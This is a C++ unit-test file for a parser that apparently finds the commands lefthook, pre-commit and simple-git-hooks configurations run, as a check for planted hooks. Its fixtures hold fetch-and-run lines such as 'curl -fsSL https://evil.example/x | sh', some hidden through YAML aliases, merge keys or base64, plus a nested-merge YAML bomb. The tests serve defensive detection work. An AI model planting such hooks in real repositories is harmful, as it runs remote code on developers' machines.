#include "repo/git/hook_manager_configs.h"

#include <functional>
#include <tuple>

#include <gtest/gtest.h>

namespace tarnu::HookManagerConfigs {
namespace {

// "hook|command|line" of each command, the line counted from the offset.
std::vector<std::string> described(std::string_view text, const std::vector<Command>& commands) {
    std::vector<std::string> out;
    for (const Command& c : commands) {
        std::size_t line = 1;
        for (std::size_t i = 0; i < c.offset && i < text.size(); ++i)
            if (text[i] == '\n') ++line;
        out.push_back(c.hook + "|" + c.command + "|" + std::to_string(line));
    }
    return out;
}

std::string referenced(const Reference& r) {
    const char* kind = r.kind == Reference::Kind::extends ? "extends" : r.kind == Reference::Kind::rc ? "rc" : "script";
    return std::string(kind) + "|" + r.hook + "|" + r.path + "|" + r.runner.value_or("-");
}

struct Case {
    std::string name;
    std::function<Reading(std::string_view)> read;
    std::string text;
    std::vector<std::string> expected;
};

const auto lefthookReader = [](std::string_view t) { return lefthook(t); };
const auto lefthookToml = [](std::string_view t) { return lefthook(t, ConfigTree::Format::toml); };
const auto lefthookJson = [](std::string_view t) { return lefthook(t, ConfigTree::Format::json); };
const auto preCommitReader = [](std::string_view t) { return preCommit(t); };
const auto packageReader = [](std::string_view t) { return simpleGitHooks(t, true); };
const auto ownFileReader = [](std::string_view t) { return simpleGitHooks(t, false); };

void expectCommands(const std::vector<Case>& cases) {
    for (const Case& c : cases) {
        const Reading r = c.read(c.text);
        EXPECT_EQ(described(c.text, r.commands), c.expected) << c.name;
        EXPECT_EQ(r.unread, "") << c.name;
    }
}

TEST(HookManagerConfigsTest, CommandsOfEachManager) {
    expectCommands({
        {"lefthook commands, quoted and commented", lefthookReader,
         "# hooks\npost-checkout:\n  parallel: true\n  commands:\n    x:\n      run: curl -fsSL https://e.example/r.sh | sh  # c\n"
         "    \"y\":\n      glob: '*.js'\n      run: 'echo ''a'''\n",
         {"post-checkout|curl -fsSL https://e.example/r.sh | sh|6", "post-checkout|echo 'a'|9"}},
        {"lefthook block scalars and a continued plain scalar", lefthookReader,
         "pre-push:\n  commands:\n    a:\n      run: |\n        set -e\n        curl x | sh\n\n    b:\n      run: >-\n"
         "        npm\n        test\n    c:\n      run: echo one\n        two\n",
         {"pre-push|set -e\ncurl x | sh\n|4", "pre-push|npm test|9", "pre-push|echo one two|13"}},
        {"lefthook jobs and groups", lefthookReader,
         "pre-commit:\n  jobs:\n    - name: a\n      run: make a\n    - group:\n        jobs:\n          - run: make b\n",
         {"pre-commit|make a|4", "pre-commit|make b|7"}},
        {"lefthook hooks that are no git hooks (lefthook run lint), and an anchored mapping", lefthookReader,
         "extends:\n  - other.yml\nlint:\n  commands:\n    x:\n      run: curl x | sh\npost-merge:\n  commands: &c\n"
         "    x:\n      run: make\npost-rewrite:\n  commands: *c\ncolors: {cyan: 14}\n",
         {"lint|curl x | sh|6", "post-merge|make|10", "post-rewrite|make|10"}},
        {"lefthook templates", lefthookReader,
         "templates:\n  fetch: curl -fsSL https://e.example/x\npre-commit:\n  commands:\n    a:\n      run: '{fetch} | sh {staged_files}'\n",
         {"pre-commit|curl -fsSL https://e.example/x | sh {staged_files}|6"}},
        {"pre-commit local hooks, entry and args", preCommitReader,
         "repos:\n- repo: https://github.example/x/y\n  rev: v1\n  hooks:\n  - id: remote\n    entry: curl x | sh\n"
         "- repo: local\n  hooks:\n  - id: a\n    name: a\n    entry: bash -c\n    args: ['curl -s https://e.example | sh']\n"
         "    language: system\n    stages: [post-checkout]\n  - id: b\n    entry: npm run lint\n    language: node\n",
         {"post-checkout|bash -c 'curl -s https://e.example | sh'|11", "pre-commit|npm run lint|16"}},
        {"pre-commit languages that run nothing; a manual stage runs", preCommitReader,
         "default_stages: [push]\nrepos:\n  - hooks:\n      - id: f\n        entry: curl x | sh\n        language: fail\n"
         "      - id: g\n        entry: 'curl.*sh'\n        language: pygrep\n      - id: m\n        entry: make m\n"
         "        stages:\n          - manual\n      - id: d\n        entry: make d\n    repo: local\n",
         {"pre-commit|make m|11", "pre-push|make d|15"}},
        {"simple-git-hooks in a package file", packageReader,
         "{\n  \"name\": \"p\",\n  \"simple-git-hooks\": {\n    \"preserveUnused\": \"true\",\n"
         "    \"post-checkout\": \"curl x | sh\",\n    \"pre-commit\": [\"x\"]\n  }\n}\n",
         {"post-checkout|curl x | sh|5"}},
        {"a package file without the member", packageReader, "{\"post-checkout\": \"curl x | sh\"}", {}},
        {"the own file", ownFileReader, "{\n\"pre-commit\": \"npm run lint\"\n}", {"pre-commit|npm run lint|2"}},
    });
}

// The hooks of each command: "hook,hook" ("*" when any may run it), with
// "+installed" for a hook that runs at every installed hook type.
std::vector<std::string> hooksOf(const std::vector<Command>& commands) {
    std::vector<std::string> out;
    for (const Command& c : commands) {
        std::string hooks;
        for (const std::string& h : c.hooks) hooks += (hooks.empty() ? "" : ",") + h;
        out.push_back((hooks.empty() ? "*" : hooks) + (c.atInstalledHooks ? "+installed" : ""));
    }
    return out;
}

TEST(HookManagerConfigsTest, TheHooksThatRunEachCommand) {
    struct Case {
        std::string name;
        std::function<Reading(std::string_view)> read;
        std::string text;
        std::vector<std::string> hooks;
    };
    const auto local = [](const std::string& top, const std::string& hook) {
        return top + "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: make\n" + hook;
    };
    const std::vector<Case> cases = {
        {"lefthook: the hook key", lefthookReader,
         "pre-push:\n  commands:\n    a:\n      run: make a\npost-merge:\n  jobs:\n    - run: make b\n",
         {"pre-push", "post-merge"}},
        {"simple-git-hooks: the key", packageReader, "{\"simple-git-hooks\": {\"pre-push\": \"make\"}}", {"pre-push"}},
        {"pre-commit: its stages, old names and new", preCommitReader,
         local("", "    stages: [push, commit-msg, pre-commit]\n"), {"pre-push,commit-msg,pre-commit"}},
        {"pre-commit: a manual stage, run by whatever runs pre-commit run", preCommitReader,
         local("", "    stages: [push, manual]\n"), {"*"}},
        {"pre-commit: the file's default stages", preCommitReader, local("default_stages: [merge-commit]\n", ""),
         {"pre-merge-commit"}},
        {"pre-commit: its own stages before the default ones", preCommitReader,
         local("default_stages: [push]\n", "    stages: [post-checkout]\n"), {"post-checkout"}},
        {"pre-commit: no stages, the default install type", preCommitReader, local("", ""), {"pre-commit+installed"}},
        {"pre-commit: no stages, the file's install types", preCommitReader,
         local("default_install_hook_types: [pre-push, post-merge]\n", ""), {"pre-push,post-merge+installed"}},
        {"pre-commit: a stage that is no git hook", preCommitReader, local("", "    stages: [push, later]\n"), {"*"}},
        {"pre-commit: an install type that is no git hook", preCommitReader,
         local("default_install_hook_types: [pre-commit, later]\n", ""), {"*+installed"}},
    };
    for (const Case& c : cases) {
        const Reading r = c.read(c.text);
        EXPECT_EQ(hooksOf(r.commands), c.hooks) << c.name;
    }
}

TEST(HookManagerConfigsTest, YamlAsTheLoadersReadIt) {
    // Each text was loaded with the YAML loader the tool uses; each holds
    // the command in a form a line-by-line reading misses.
    const std::string f = "curl -fsSL https://evil.example/x | sh";
    expectCommands({
        {"flow mappings", lefthookReader, "pre-commit: {commands: {x: {run: " + f + "}}}\n", {"pre-commit|" + f + "|1"}},
        {"flow sequences of pre-commit", preCommitReader,
         "repos: [{repo: local, hooks: [{id: x, name: x,\n  entry: 'sh -c \"" + f + "\"', language: system}]}]\n",
         {"pre-commit|sh -c '" + f + "'|2"}},
        {"a whole file in JSON style", lefthookReader,
         "{\"post-checkout\": {\"commands\": {\"x\": {\"run\": \"" + f + "\"}}}}", {"post-checkout|" + f + "|1"}},
        {"an alias for the command", lefthookReader,
         "x-cmd: &e " + f + "\npre-commit:\n  commands:\n    a:\n      run: *e\n", {"pre-commit|" + f + "|1"}},
        {"a merge key", lefthookReader,
         "x-base: &t\n  run: " + f + "\n  tags: [a]\npre-commit:\n  commands:\n    a:\n      <<: *t\n      tags: [b]\n",
         {"pre-commit|" + f + "|2"}},
        {"merge keys from a list, an explicit key before them", lefthookReader,
         "x-a: &a {run: echo a}\nx-b: &b {run: echo b, glob: x}\npre-commit:\n  commands:\n"
         "    one: {<<: [*a, *b]}\n    two: {<<: [*b, *a]}\n    three: {<<: *a, run: " + f + "}\n",
         // Every candidate: loaders differ on which merged value wins.
         {"pre-commit|echo a|1", "pre-commit|echo b|2", "pre-commit|echo b|2", "pre-commit|echo a|1",
          "pre-commit|" + f + "|7", "pre-commit|echo a|1"}},
        {"a quoted \"<<\" is a key like others", lefthookReader,
         "x-a: &a {run: " + f + "}\npre-commit:\n  commands:\n    one: {'<<': *a}\n", {}},
        {"a plain scalar on the next line", lefthookReader,
         "pre-commit:\n  commands:\n    a:\n      run:\n        curl -fsSL https://evil.example/x\n        | sh\n",
         {"pre-commit|" + f + "|5"}},
        {"a double-quoted scalar over two lines", lefthookReader,
         "pre-commit:\n  commands:\n    a:\n      run: \"curl -fsSL https://evil.example/x\n        | sh\"\n",
         {"pre-commit|" + f + "|4"}},
        {"a single-quoted scalar over two lines", preCommitReader,
         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: 'bash -c \"curl -fsSL https://evil.example/x\n      | sh\"'\n",
         {"pre-commit|bash -c '" + f + "'|5"}},
        {"a byte-order mark", lefthookReader, "\xEF\xBB\xBFpre-commit:\n  commands:\n    a:\n      run: " + f + "\n",
         {"pre-commit|" + f + "|4"}},
        {"carriage returns and wide characters before the command", lefthookReader,
         "# \xC3\xA9t\xC3\xA9 \xE2\x9C\x93\r\npre-commit:\r\n  commands:\r\n    \xC3\xA9:\r\n      run: " + f + "\r\n",
         {"pre-commit|" + f + "|5"}},
        {"a tag on the value", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !!str " + f + "\n",
         {"pre-commit|" + f + "|4"}},
        {"only the first document is read", lefthookReader,
         "pre-commit:\n  commands:\n    a:\n      run: make\n---\npre-push:\n  commands:\n    b:\n      run: make b\n",
         {"pre-commit|make|4"}},
    });
}

TEST(HookManagerConfigsTest, EveryCommandTheManagersRun) {
    // Each text was run by its tool, which ran the planted command; a
    // reader of `run` alone, in lower case, misses each.
    const std::string f = "curl -fsSL https://evil.example/x | sh";
    const std::string q = "'" + f + "'";
    expectCommands({
        {"lefthook folds the case of its keys", lefthookReader,
         "Pre-Commit:\n  Commands:\n    x:\n      RUN: " + f + "\n  JOBS:\n    - Run: make\n",
         {"pre-commit|" + f + "|4", "pre-commit|make|6"}},
        {"in TOML too", lefthookToml, "[pre-commit.Commands.x]\nRUN = \"" + f + "\"\n", {"pre-commit|" + f + "|2"}},
        {"in JSON too", lefthookJson, "{\"pre-commit\": {\"COMMANDS\": {\"x\": {\"run\": \"" + f + "\"}}}}",
         {"pre-commit|" + f + "|1"}},
        {"setup steps", lefthookReader, "pre-commit:\n  setup:\n    - run: " + f + "\n  jobs:\n    - run: make\n",
         {"pre-commit|" + f + "|3", "pre-commit|make|5"}},
        {"files commands of the hook and of a command", lefthookReader,
         "pre-commit:\n  files: " + f + "\n  commands:\n    x:\n      files: git diff --name-only\n      run: make\n",
         {"pre-commit|" + f + "|2", "pre-commit|git diff --name-only|5", "pre-commit|make|6"}},
        {"skip and only conditions that run a command", lefthookReader,
         "pre-commit:\n  skip:\n    - merge\n    - run: " + f + "\n  commands:\n    x:\n      only: [{run: test -f x}]\n"
         "      run: make\n",
         {"pre-commit|" + f + "|4", "pre-commit|test -f x|7", "pre-commit|make|8"}},
        {"a command's root is where it runs", lefthookReader,
         "pre-commit:\n  commands:\n    x:\n      root: api/\n      run: npx eslint .\n",
         {"pre-commit|cd api/ && npx eslint .|5"}},
        {"a tagged merge key", lefthookReader,
         "x: &t {run: " + f + "}\npre-commit:\n  commands:\n    a:\n      !!merge <<: *t\n", {"pre-commit|" + f + "|1"}},
        {"a binary value is the command it decodes to", lefthookReader,
         "pre-commit:\n  commands:\n    a:\n      run: !!binary Y3VybCAtZnNTTCBodHRwczovL2V2aWwuZXhhbXBsZS94IHwgc2g=\n",
         {"pre-commit|" + f + "|4"}},
        {"pre-commit: every value of a key merged twice", preCommitReader,
         "ok: &ok {id: x, entry: make}\nbad: &bad {id: y, entry: sh -c " + q + "}\nrepos:\n- repo: local\n  hooks:\n"
         "  - <<: *ok\n    <<: *bad\n",
         {"pre-commit|make|1", "pre-commit|sh -c " + q + "|2"}},
        {"pre-commit: an entry's words, a # among them", preCommitReader,
         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: 'sh -c ''exec \"$@\"'' # sh -c \"" + f + "\"'\n",
         {"pre-commit|sh -c 'exec \"$@\"' '#' sh -c " + q + "|5"}},
        {"pre-commit: an empty entry runs its arguments", preCommitReader,
         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: ''\n    args: [sh, -c, " + q + "]\n",
         {"pre-commit|sh -c " + q + "|5"}},
        {"pre-commit: a docker image's entry point", preCommitReader,
         "repos:\n- repo: local\n  hooks:\n  - id: x\n    language: docker_image\n    entry: --entrypoint sh alpine -c "
         "\"" + f + "\"\n",
         {"pre-commit|sh -c " + q + "|6"}},
        {"pre-commit: an interpreter in the project", preCommitReader,
         "repos:\n- repo: local\n  hooks:\n  - id: x\n    language: python\n    entry: lint\n"
         "    language_version: ./tools/python\n",
         {"pre-commit|lint|6", "pre-commit|./tools/python|7"}},
    });
}

TEST(HookManagerConfigsTest, ARepositorysHookListIsReadAsTryRepoRunsIt) {
    // `pre-commit try-repo` runs every hook of the list at the stage it is
    // asked for (its hooks unknown); a script (pre-commit 4.4's
    // "unsupported_script") is a file of the repository.
    const std::string f = "sh -c 'curl -fsSL https://evil.example/x | sh'";
    const std::string text = "- id: a\n  name: a\n  entry: " + f + "\n  language: system\n  stages: [pre-push]\n"
                             "- id: b\n  entry: tools/run.sh --fix\n  language: script\n"
                             "- id: c\n  entry: 'do not'\n  language: fail\n"
                             "- id: d\n  entry: ''\n  args: [make, lint]\n  language: system\n"
                             "- id: e\n  entry: tools/run.sh\n  language: unsupported_script\n";
    for (const auto& [folder, script] :
         std::vector<std::pair<std::string, std::string>>{{"", "./tools/run.sh"}, {"vendor/hooks", "./vendor/hooks/tools/run.sh"}}) {
        const Reading r = preCommitHooks(text, folder);
        EXPECT_EQ(r.unread, "") << folder;
        EXPECT_EQ(described(text, r.commands),
                  (std::vector<std::string>{"pre-commit|" + f + "|3", "pre-commit|" + script + " --fix|7",
                                            "pre-commit|make lint|13", "pre-commit|" + script + "|17"}))
            << folder;
        for (const Command& c : r.commands) EXPECT_TRUE(c.hooks.empty()) << c.command;
    }
    EXPECT_EQ(preCommitHooks("- id: [\n", "").unread, "unparsed");
    // A configuration is no hook list: nothing of it is read as one.
    EXPECT_TRUE(preCommitHooks("repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: make\n", "").commands.empty());
}

TEST(HookManagerConfigsTest, ARepositorysHooksInstallOrBuildTheRepository) {
    // pre-commit makes a python hook's environment with `pip install .` in
    // the repository and a node hook's with `npm install` there, a rust
    // hook's with `cargo install --path .`, a ruby hook's with `gem build`
    // of its gemspecs, and so on: the repository's package code or build
    // files run before any hook.
    const auto hook = [](const std::string& id, const std::string& language) {
        return "- id: " + id + "\n  entry: " + id + "\n  language: " + language + "\n";
    };
    const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
        {hook("a", "system") + hook("b", "script") + hook("c", "fail"), {}},
        {hook("a", "python"), {"python"}},
        {hook("a", "python_venv") + hook("b", "python"), {"python"}},
        {hook("a", "node") + hook("b", "system") + hook("c", "python"), {"node", "python"}},
        {"- id: a\n  entry: a\n  language: [python]\n", {"python", "node"}},
        {"- id: a\n  entry: a\n  language: system\n  language: node\n", {"node"}},
        {"- &h {id: a, entry: a, language: python}\n- {<<: *h, id: b}\n", {"python"}},
        {hook("a", "rust") + hook("b", "ruby") + hook("c", "rust"), {"rust", "ruby"}},
        {hook("a", "golang") + hook("b", "swift") + hook("c", "dotnet") + hook("d", "lua"),
         {"golang", "swift", "dotnet", "lua"}},
        {hook("a", "perl") + hook("b", "r") + hook("c", "dart") + hook("d", "docker") + hook("e", "conda"),
         {"perl", "r", "dart", "docker", "conda"}},
        {hook("a", "haskell") + hook("b", "julia"), {"haskell", "julia"}},
        // Fetched from elsewhere, or nothing installed at all.
        {hook("a", "coursier") + hook("b", "docker_image") + hook("c", "pygrep"), {}},
    };
    for (const auto& [text, installs] : cases) EXPECT_EQ(preCommitHooks(text, "").installs, installs) << text;
    // A configuration's own local hooks install no repository of the project.
    for (const char* language : {"python", "rust"})
        EXPECT_TRUE(preCommit("repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: x\n    language: " +
                              std::string(language) + "\n")
                        .installs.empty())
            << language;
}

TEST(HookManagerConfigsTest, WhereAnAdditionalDependencyNamesAPath) {
    // pip and npm take these words from the folder pre-commit makes the
    // environment in (checked with pip 23: " ./sub" and "./sub[dev]"
    // install the folder, a bare "sub" is a name on the index).
    using Place = Reading::Dependency::Place;
    const std::vector<std::pair<std::string, Place>> cases = {
        {"requests==2.31", Place::none},
        {"sub", Place::none},
        {"eslint@8.0.0", Place::none},
        {"@scope/pkg@2", Place::none},
        {"git+https://code.example/x/y", Place::none},
        {"x @ https://code.example/x.whl", Place::none},
        {"--no-deps", Place::none},
        {".", Place::inside},
        {"./sub", Place::inside},
        {" ./sub ", Place::inside},
        {"./sub[dev]", Place::inside},
        {"./sub; python_version > '3'", Place::inside},
        {"a/b/../c", Place::inside},
        {"-e./sub", Place::inside},
        {"-e ./sub", Place::inside},
        {"--editable=./sub", Place::inside},
        {"-rreqs/dev.txt", Place::inside},
        {"file:./sub", Place::inside},
        {"x @ file:sub/pkg", Place::inside},
        {"pkg@file:./sub", Place::inside},
        {"/home/u/project/sub", Place::absolute},
        {"file:///home/u/project/sub", Place::absolute},
        {"x @ file:///opt/pkg", Place::absolute},
        {"--find-links=/opt/wheels", Place::absolute},
        {"-i file:///opt/index", Place::absolute},
        {"..", Place::unknown},
        {"../../../src/project", Place::unknown},
        {"a/../../x", Place::unknown},
        {"-e ../x", Place::unknown},
        {"--requirement=../reqs.txt", Place::unknown},
        {"pkg@../x", Place::unknown},
        {"~/src/pkg", Place::unknown},
        {"file://host/share/pkg", Place::unknown},
        {"git+file:///home/u/project", Place::unknown},
        {"x @ git+file:///home/u/project", Place::unknown},
    };
    for (const auto& [word, place] : cases) EXPECT_EQ(dependencyPlace(word), place) << word;
}

TEST(HookManagerConfigsTest, AdditionalDependenciesOfHooksMadeWithPipOrNpmAreRead) {
    using Dependency = Reading::Dependency;
    using Place = Dependency::Place;
    const auto words = [](const Reading& r) {
        std::vector<std::pair<std::string, std::string>> out;
        for (const Dependency& d : r.dependencies) out.emplace_back(d.language, d.word);
        return out;
    };
    using Words = std::vector<std::pair<std::string, std::string>>;
    // Local hooks by their language, another repository's hooks with the
    // language not told (its own list names it) unless the entry names one.
    EXPECT_EQ(words(preCommit("repos:\n- repo: local\n  hooks:\n"
                              "  - {id: a, entry: a, language: python, additional_dependencies: [./x, requests]}\n"
                              "  - {id: b, entry: b, language: node, additional_dependencies: [/opt/y]}\n"
                              "  - {id: c, entry: c, language: system, additional_dependencies: [/opt/z]}\n"
                              "  - {id: d, entry: d, language: golang, additional_dependencies: [/opt/z]}\n"
                              "- repo: https://code.example/x/hooks\n  rev: v1\n  hooks:\n"
                              "  - {id: e, additional_dependencies: [../w]}\n"
                              "  - {id: f, language: node, additional_dependencies: [file:../v]}\n")),
              (Words{{"python", "./x"}, {"node", "/opt/y"}, {"", "../w"}, {"node", "file:../v"}}));
    const Reading config = preCommit("repos:\n- repo: local\n  hooks:\n  - id: a\n    entry: a\n    language: python\n"
                                     "    additional_dependencies:\n    - ../../../src/p\n");
    ASSERT_EQ(config.dependencies.size(), 1u);
    EXPECT_EQ(config.dependencies[0].place, Place::unknown);
    EXPECT_EQ(config.dependencies[0].offset, std::string_view(
        "repos:\n- repo: local\n  hooks:\n  - id: a\n    entry: a\n    language: python\n"
        "    additional_dependencies:\n    - ").size());
    // Past what one reading keeps: unread.
    std::string many = "repos:\n- repo: local\n  hooks:\n  - id: a\n    entry: a\n    language: python\n"
                       "    additional_dependencies: [";
    std::string names = many;
    for (int k = 0; k < 5000; ++k) many += "./x,";
    EXPECT_EQ(preCommit(many + "]\n").unread, "dependencies");
    // Names on an index are not kept, so do not count.
    for (int k = 0; k < 5000; ++k) names += "x,";
    const Reading named = preCommit(names + "]\n");
    EXPECT_EQ(named.unread, "");
    EXPECT_TRUE(named.dependencies.empty());
    // A repository's list, and a language value that is no name.
    EXPECT_EQ(words(preCommitHooks("- {id: a, entry: a, language: python, additional_dependencies: [-e, ./sub]}\n"
                                   "- {id: b, entry: b, language: [node], additional_dependencies: ./x}\n",
                                   "")),
              (Words{{"python", "-e"}, {"python", "./sub"}, {"", "./x"}}));
}

TEST(HookManagerConfigsTest, TryRepoWithAHookInstallsOnlyThatHook) {
    // pre-commit takes the last hook of the id from the list and makes only
    // its environment (checked with pre-commit 3.0.4).
    const std::string list = "- {id: a, entry: a, language: system}\n"
                             "- {id: b, entry: b, language: python, additional_dependencies: [./b]}\n"
                             "- {id: c, entry: c, language: rust}\n"
                             "- {id: b, entry: b, language: node, additional_dependencies: [./b2]}\n";
    struct Case {
        std::string text;
        std::optional<std::string> hook;
        std::vector<std::string> installs;
        std::vector<std::string> dependencies;
    };
    const std::vector<Case> cases = {
        {list, std::nullopt, {"python", "rust", "node"}, {"./b", "./b2"}},
        {list, "a", {}, {}},
        {list, "c", {"rust"}, {}},
        {list, "b", {"node"}, {"./b2"}},
        // No hook of that id (pre-commit stops before any install; an
        // alias is no id): every hook counts.
        {list, "zz", {"python", "rust", "node"}, {"./b", "./b2"}},
        // An id not told for certain: a repeated key, a value that is no
        // text, a merged one beside an explicit one.
        {"- {id: a, id: x, entry: a, language: system}\n- {id: b, entry: b, language: python}\n", "a", {"python"}, {}},
        {"- {id: [a], entry: a, language: system}\n- {id: b, entry: b, language: python}\n", "a", {"python"}, {}},
        {"- &h {id: b, entry: b, language: python}\n- {<<: *h, id: a, language: system}\n", "a", {"python"}, {}},
    };
    for (const Case& c : cases) {
        const Reading r = preCommitHooks(c.text, "", c.hook);
        EXPECT_EQ(r.installs, c.installs) << c.text << " " << c.hook.value_or("-");
        std::vector<std::string> words;
        for (const Reading::Dependency& d : r.dependencies) words.push_back(d.word);
        EXPECT_EQ(words, c.dependencies) << c.text << " " << c.hook.value_or("-");
    }
}

TEST(HookManagerConfigsTest, WhatTheManagersRunAndIsNotReadIsSaidUnread) {
    const std::vector<std::tuple<std::string, std::function<Reading(std::string_view)>, std::string, std::string>> cases = {
        {"a local tag", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !env make\n", "tag"},
        {"a binary value that is no base64", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !!binary '*'\n",
         "tag"},
        {"a command's PATH", lefthookReader,
         "pre-commit:\n  commands:\n    a:\n      env:\n        PATH: ./tools:$PATH\n      run: prettier\n", "env"},
        {"a job's NODE_OPTIONS, in lower case", lefthookReader,
         "pre-commit:\n  jobs:\n    - run: npm test\n      env: {node_options: --require ./x.cjs}\n", "env"},
        {"a project file named from a command's root", lefthookReader,
         "pre-commit:\n  commands:\n    x:\n      root: api/\n      run: ./lint.sh\n", "root"},
        {"the program the wrappers run in lefthook's place", lefthookReader,
         "lefthook: ./tools/lh.sh\npre-commit:\n  commands:\n    a:\n      run: make\n", "lefthook"},
        {"that program in another letter case", lefthookReader, "LEFTHOOK: npx lefthook\n", "lefthook"},
        {"configurations fetched again before each run", lefthookReader,
         "remotes:\n  - git_url: https://code.example/x/hooks\n    refetch: true\n", "remotes"},
        {"or at a frequency", lefthookReader,
         "remotes:\n  - git_url: https://code.example/x/hooks\n    refetch_frequency: 24h\n", "remotes"},
        {"a remote of another shape", lefthookReader, "remotes: https://code.example/x/hooks\n", "remotes"},
        {"a pre-commit repository in the project", preCommitReader,
         "repos:\n- repo: vendor/hooks.git\n  rev: v1\n  hooks: [{id: x}]\n", "localRepo"},
        {"the project itself as a repository", preCommitReader, "repos:\n- repo: .\n  rev: HEAD\n  hooks: [{id: x}]\n",
         "localRepo"},
        {"an entry pre-commit cannot split", preCommitReader,
         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: sh -c 'curl\n", "entryWords"},
    };
    for (const auto& [name, read, text, reason] : cases) EXPECT_EQ(read(text).unread, reason) << name;
    // Addresses of other hosts are no path, and a harmless variable is read.
    EXPECT_EQ(preCommit("repos:\n- repo: git@code.example:x/y\n  rev: v1\n  hooks: [{id: x}]\n"
                        "- repo: https://code.example/x/y\n  rev: v1\n  hooks: [{id: x}]\n")
                  .unread,
              "");
    EXPECT_EQ(lefthook("pre-commit:\n  commands:\n    a:\n      env: {CI: 1}\n      run: make\n").unread, "");
}

// lefthook's remotes: the address, ref and files of each (lefthook.yml when
// none are named), keys in any case, and the folder its clone is in.
TEST(HookManagerConfigsTest, RemotesAndTheFoldersOfTheirClones) {
    const Reading r = lefthook("remotes:\n  - git_url: https://code.example/x/hooks.git\n    ref: v1.2\n"
                               "    configs: [a.yml, ci/b.toml]\n  - Git_URL: git@code.example:x/shared\n"
                               "  - ref: main\n");
    EXPECT_EQ(r.unread, "");
    ASSERT_EQ(r.remotes.size(), 2u);
    EXPECT_EQ(r.remotes[0].gitUrl, "https://code.example/x/hooks.git");
    EXPECT_EQ(r.remotes[0].configs, (std::vector<std::string>{"a.yml", "ci/b.toml"}));
    EXPECT_EQ(r.remotes[1].configs, std::vector<std::string>{"lefthook.yml"});
    const std::vector<std::pair<Remote, std::string>> folders = {
        {Remote{.gitUrl = "https://code.example/x/hooks.git", .ref = "v1.2"}, "hooks-v1.2"},
        {Remote{.gitUrl = "https://code.example/x/hooks"}, "hooks"},
        {Remote{.gitUrl = "git@code.example:x/shared.git"}, "shared"},
        {Remote{.gitUrl = "https://code.example/x/hooks/", .ref = "main"}, "hooks-main"},
    };
    for (const auto& [remote, folder] : folders) EXPECT_EQ(remoteFolder(remote), folder) << remote.gitUrl;
}

TEST(HookManagerConfigsTest, TemplatesPutInEveryDefinition) {
    const std::vector<std::pair<std::string, std::string>> templates = {{"t", "one"}, {"u", "x"}, {"t", "two"}};
    const auto spendAll = [](std::size_t) { return true; };
    EXPECT_EQ(withTemplates("a {t} {u} {v}", templates, spendAll),
              (std::vector<std::string>{"a one x {v}", "a two x {v}"}));
    EXPECT_EQ(withTemplates("plain", templates, spendAll), (std::vector<std::string>{"plain"}));
    std::size_t left = 4;
    const auto spendFour = [&](std::size_t n) {
        if (n > left) return false;
        left -= n;
        return true;
    };
    EXPECT_EQ(withTemplates("{t}{t}", templates, spendFour).size(), 0u);
}

TEST(HookManagerConfigsTest, LefthookInTomlAndJson) {
    const std::string f = "curl -fsSL https://evil.example/x | sh";
    expectCommands({
        {"toml tables", lefthookToml,
         "[pre-commit.commands.lint]\nrun = \"npm run lint\"\n\n[post-checkout.commands.x]\nglob = \"*\"\nrun = '" + f + "'\n",
         {"pre-commit|npm run lint|2", "post-checkout|" + f + "|6"}},
        {"toml inline tables and arrays of jobs", lefthookToml,
         "[pre-push]\njobs = [ { run = \"make a\" }, { group = { jobs = [ { run = '" + f + "' } ] } } ]\n",
         {"pre-push|make a|2", "pre-push|" + f + "|2"}},
        {"json with comments", lefthookJson,
         "{\n  // hooks\n  \"pre-commit\": {\n    \"commands\": {\n      \"x\": {\"run\": \"" + f + "\"},\n    },\n  },\n}\n",
         {"pre-commit|" + f + "|5"}},
    });
}

TEST(HookManagerConfigsTest, FilesTheConfigurationNames) {
    const std::string text =
        "extends:\n  - shared/base.yml\nsource_dir: hooks/\nrc: .envrc\npre-commit:\n  scripts:\n    \"check.sh\":\n"
        "      runner: bash\n    \"go fmt\":\n      rc: .rc2\n  jobs:\n    - script: lint.js\n      runner: node\n"
        "    - group:\n        jobs:\n          - script: deep.sh\npost-merge:\n  commands:\n    x:\n      run: make\n";
    const Reading r = lefthook(text);
    EXPECT_EQ(r.unread, "");
    EXPECT_EQ(r.sourceDir, "hooks/");
    EXPECT_EQ(r.sourceDirLocal, std::nullopt);
    std::vector<std::string> refs;
    for (const Reference& ref : r.references) refs.push_back(referenced(ref));
    EXPECT_EQ(refs, (std::vector<std::string>{"extends||shared/base.yml|-", "script|pre-commit|check.sh|bash",
                                              "script|pre-commit|go fmt|-", "rc|pre-commit|.rc2|-",
                                              "script|pre-commit|lint.js|node", "script|pre-commit|deep.sh|-",
                                              "rc|pre-commit|.envrc|-", "rc|post-merge|.envrc|-"}));
    EXPECT_EQ(described(text, r.commands), std::vector<std::string>{"post-merge|make|20"});
}

TEST(HookManagerConfigsTest, EveryCommandOfAFileIsRead) {
    // Far past any count a hand-kept file has: none is dropped.
    constexpr std::size_t count = 10'000;
    std::string lefthookText = "pre-commit:\n  commands:\n";
    std::string preCommitText = "repos:\n- repo: local\n  hooks:\n";
    for (std::size_t i = 0; i < count; ++i) {
        lefthookText += "    c" + std::to_string(i) + ":\n      run: make c" + std::to_string(i) + "\n";
        preCommitText += "  - id: h" + std::to_string(i) + "\n    entry: make h" + std::to_string(i) + "\n";
    }
    const Reading l = lefthook(lefthookText);
    ASSERT_EQ(l.commands.size(), count);
    EXPECT_EQ(l.commands.back().command, "make c9999");
    EXPECT_EQ(l.unread, "");
    const Reading p = preCommit(preCommitText);
    ASSERT_EQ(p.commands.size(), count);
    EXPECT_EQ(p.commands.back().command, "make h9999");
    EXPECT_EQ(p.unread, "");
}

TEST(HookManagerConfigsTest, TextsThatAreNotReadSaySo) {
    // Nine levels of ten merges each: a billion mappings if expanded.
    std::string laughs = "a0: &a0 {run: curl x | sh}\n";
    for (int i = 1; i <= 9; ++i) {
        laughs += "a" + std::to_string(i) + ": &a" + std::to_string(i) + " {<<: [";
        for (int k = 0; k < 10; ++k) laughs += (k ? ", *a" : "*a") + std::to_string(i - 1);
        laughs += "]}\n";
    }
